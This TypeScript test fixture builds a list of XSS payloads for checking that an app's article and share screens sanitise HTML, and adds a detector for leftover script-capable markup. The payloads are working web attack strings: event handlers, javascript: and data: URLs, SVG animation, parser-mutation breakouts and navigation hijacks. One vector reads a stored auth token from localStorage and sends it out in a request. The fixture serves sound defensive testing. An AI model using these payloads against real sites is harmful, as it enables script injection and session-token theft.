/**
 * Hostile article bodies for the XSS checks of the article screens and the share pages.
 *
 * Every vector that manages to run script requests `<origin>/__xss-hit/<name>`; every vector that
 * manages to move the window requests `<origin>/__nav/<name>`. Nothing else ever asks for those
 * addresses, so a request for one is proof that the vector worked. `tap` vectors need a tap on
 * their link-like element to fire; the checks tap every `a`, `area` and button they find.
 */
export interface XssVector {
  /**
   * Ends up as the last part of the requested address, inside single-quoted script, so it must be
   * unique in the list and free of quotes, blanks and slashes.
   */
  name: string;
  html: string;
  /**
   * Optional in the type, but the builder below fills it in on each vector: false unless the entry
   * passes true.
   */
  tap?: boolean;
}

export const HIT_PATH = '/__xss-hit/';
export const NAV_PATH = '/__nav/';

/**
 * Builds the whole list for one origin, which must be given without a trailing slash. Each entry
 * hands its name to its own template, so the name in the list and the name in the requested
 * address cannot drift apart.
 */
export function xssVectors(origin: string): XssVector[] {
  // Script without blanks or double quotes, so it fits every attribute and URL context below.
  const run = (n: string) => `fetch('${origin}${HIT_PATH}${n}')`;
  // Also carries the stored login entry in the query, so the recorded request shows whether
  // storage was readable. With nothing stored the query reads "null", which still proves that the
  // script ran.
  const steal = (n: string) => `fetch('${origin}${HIT_PATH}${n}?'+encodeURIComponent(localStorage.getItem('CapacitorStorage.authInfo')))`;
  const nav = (n: string) => `${origin}${NAV_PATH}${n}`;
  const v = (name: string, make: (n: string) => string, tap = false): XssVector => ({ name, html: make(name), tap });
  // The ampersand has to be replaced first; otherwise the & of a freshly written &lt; would be
  // escaped again to &amp;lt;. The parser undoes one level when it reads the attribute, so the
  // nested document receives real tags.
  const ent = (s: string) => s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');

  // The x:missing addresses cannot load, which is what sets off the error handlers. The breakout
  // and mutation entries depend on how the parser ends raw text: where scripting is on, the
  // closing noscript tag inside the title ends the element and sets the image free.
  return [
    v('script', (n) => `<script>${run(n)}</script>`),
    v('script-src-data', (n) => `<script src="data:text/javascript,${run(n)}"></script>`),
    v('img-onerror', (n) => `<img src="x:missing" onerror="${run(n)}">`),
    v('img-onerror-unquoted', (n) => `<IMG SRC=x:missing OnErRoR=${run(n)}>`),
    v('image-alias', (n) => `<image src="x:missing" onerror="${run(n)}">`),
    v('img-srcset-onerror', (n) => `<img srcset="x:missing 1x" onerror="${run(n)}">`),
    v('svg-onload', (n) => `<svg onload="${run(n)}"></svg>`),
    v('svg-script', (n) => `<svg><script>${run(n)}</script></svg>`),
    v('svg-script-href', (n) => `<svg><script href="data:text/javascript,${run(n)}"></script></svg>`),
    v('svg-animate-onbegin', (n) => `<svg><animate onbegin="${run(n)}" attributeName="x" dur="1s"></animate></svg>`),
    v('svg-set-onbegin', (n) => `<svg><set onbegin="${run(n)}" attributeName="x" to="1"></set></svg>`),
    v('svg-foreign-img', (n) => `<svg><foreignObject><img src="x:missing" onerror="${run(n)}"></foreignObject></svg>`),
    v('body-onload', (n) => `<body onload="${run(n)}">`),
    v('details-ontoggle', (n) => `<details open ontoggle="${run(n)}"><summary>x</summary></details>`),
    v('input-autofocus', (n) => `<input autofocus onfocus="${run(n)}">`),
    v('textarea-autofocus', (n) => `<textarea autofocus onfocus="${run(n)}"></textarea>`),
    v('select-autofocus', (n) => `<select autofocus onfocus="${run(n)}"></select>`),
    v('video-onerror', (n) => `<video src="x:missing" onerror="${run(n)}"></video>`),
    v('audio-onerror', (n) => `<audio src="x:missing" onerror="${run(n)}"></audio>`),
    v('source-onerror', (n) => `<video><source src="x:missing" onerror="${run(n)}"></video>`),
    v('marquee-onstart', (n) => `<marquee onstart="${run(n)}">x</marquee>`),
    v('iframe-javascript', (n) => `<iframe src="javascript:${run(n)}"></iframe>`),
    v('iframe-srcdoc', (n) => `<iframe srcdoc="${ent(`<script>${run(n)}</script>`)}"></iframe>`),
    v('iframe-data', (n) => `<iframe src="data:text/html,${ent(`<script>${run(n)}</script>`)}"></iframe>`),
    v('object-data', (n) => `<object data="data:text/html,${ent(`<script>${run(n)}</script>`)}"></object>`),
    v('object-javascript', (n) => `<object data="javascript:${run(n)}"></object>`),
    v('embed-data', (n) => `<embed src="data:text/html,${ent(`<script>${run(n)}</script>`)}">`),
    v('noscript-mutation', (n) => `<noscript><p title="</noscript><img src=x:missing onerror=${run(n)}>"></p></noscript>`),
    v('style-breakout', (n) => `<style><img src=x:missing onerror="${run(n)}"></style>`),
    v('title-breakout', (n) => `<title><img src=x:missing onerror="${run(n)}"></title>`),
    v('textarea-breakout', (n) => `<textarea></textarea><img src=x:missing onerror="${run(n)}"></textarea>`),
    v('comment-breakout', (n) => `<!--><img src=x:missing onerror="${run(n)}">-->`),
    v('math-mglyph', (n) => `<math><mtext><table><mglyph><style><img src=x:missing onerror="${run(n)}"></style></mglyph></table></mtext></math>`),
    v('storage-theft', (n) => `<img src="x:missing" onerror="${steal(n)}">`),
    v('meta-refresh', (n) => `<meta http-equiv="refresh" content="0;url=${nav(n)}">`),
    v('script-navigation', (n) => `<img src="x:missing" onerror="top.location='${nav(n)}'">`),
    v('base-hijack', (n) => `<base href="${origin}${NAV_PATH}${n}/"><a href="x">x</a>`),
    v('a-javascript', (n) => `<a href="javascript:${run(n)}">x</a>`, true),
    v('a-javascript-entities', (n) => `<a href="javascript&colon;${run(n)}">x</a>`, true),
    v('a-javascript-tab', (n) => `<a href="jav&#x09;ascript:${run(n)}">x</a>`, true),
    v('a-data-html', (n) => `<a href="data:text/html,${ent(`<script>${run(n)}</script>`)}">x</a>`, true),
    v('a-target-top', (n) => `<a href="${nav(n)}" target="_top">x</a>`, true),
    v('area-javascript', (n) => `<map name="m${n.length}"><area shape="rect" coords="0,0,99,99" href="javascript:${run(n)}"></map>`, true),
    v('area-navigation', (n) => `<map name="m${n.length}"><area shape="rect" coords="0,0,99,99" href="${nav(n)}"></map>`, true),
    v('svg-a-javascript', (n) => `<svg width="50" height="50"><a href="javascript:${run(n)}"><rect width="50" height="50"></rect></a></svg>`, true),
    v('svg-a-xlink', (n) => `<svg width="50" height="50"><a xlink:href="javascript:${run(n)}"><rect width="50" height="50"></rect></a></svg>`, true),
    v('svg-animate-href', (n) => `<svg width="50" height="50"><a><animate attributeName="href" values="javascript:${run(n)}"></animate><rect width="50" height="50"></rect></a></svg>`, true),
    v('form-action', (n) => `<form action="${nav(n)}"><button>x</button></form>`, true),
    v('button-formaction', (n) => `<form><button formaction="javascript:${run(n)}">x</button></form>`, true),
    v('input-formaction', (n) => `<form><input type="submit" formaction="${nav(n)}" value="x"></form>`, true),
  ];
}

/**
 * Tested on a value already stripped of blanks, in either letter case and only at its start. Of
 * the data addresses only HTML ones match, so an inline picture such as data:image/png passes.
 */
const SCRIPT_URL = /^\s*(javascript|vbscript|data:text\/html)/i;
/** Browsers skip blanks and control characters inside a URL's scheme ("jav\tascript:"). */
const withoutBlanks = (v: string) => [...v].filter((c) => c.charCodeAt(0) > 0x20).join('');
/**
 * Compared with lower-cased attribute names, so entries here must be lower case.
 */
const URL_ATTRS = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'srcdoc'];

/** What in a sanitised tree could still run script or move the window; empty when nothing could. */
export function dangerousParts(root: ParentNode): string[] {
  // Findings gather in document order, and one element can add several: an image with two handlers
  // gives two entries.
  const found: string[] = [];
  // Only descendants are visited, not the root itself, so pass the container that holds the
  // sanitised markup.
  for (const el of Array.from(root.querySelectorAll('*'))) {
    // HTML elements report their tag in upper case while SVG elements keep their own case;
    // lower-casing lets one comparison serve both.
    const tag = el.tagName.toLowerCase();
    // These are reported for their mere presence, whatever their attributes say.
    if (['script', 'object', 'embed', 'base', 'meta', 'form', 'style', 'link'].includes(tag)) found.push(`<${tag}>`);
    // Even an empty sandbox attribute denies the frame scripts and moving the top window. Its
    // value is not read here.
    if (tag === 'iframe' && !el.hasAttribute('sandbox')) found.push('<iframe> without sandbox');
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      // Matching the prefix covers event handlers without a list of them; an image with onerror is
      // reported as img[onerror].
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      // The parser has already decoded entities, so jav&#x09;ascript: arrives with a real tab.
      // Stripping the tab lets the pattern match, while the report shows the value as it stands in
      // the tree.
      if (URL_ATTRS.includes(name) && SCRIPT_URL.test(withoutBlanks(attr.value))) found.push(`${tag}[${name}=${attr.value}]`);
      // Reported with any value, _blank included.
      if (name === 'target') found.push(`${tag}[target]`);
    }
    // These can write a script address into their parent's href after this check has run. The
    // address sits in an attribute such as values, which the URL list above does not cover, so the
    // element itself is reported.
    if (tag === 'animate' || tag === 'set') found.push(`<${tag}>`);
  }
  return found;
}
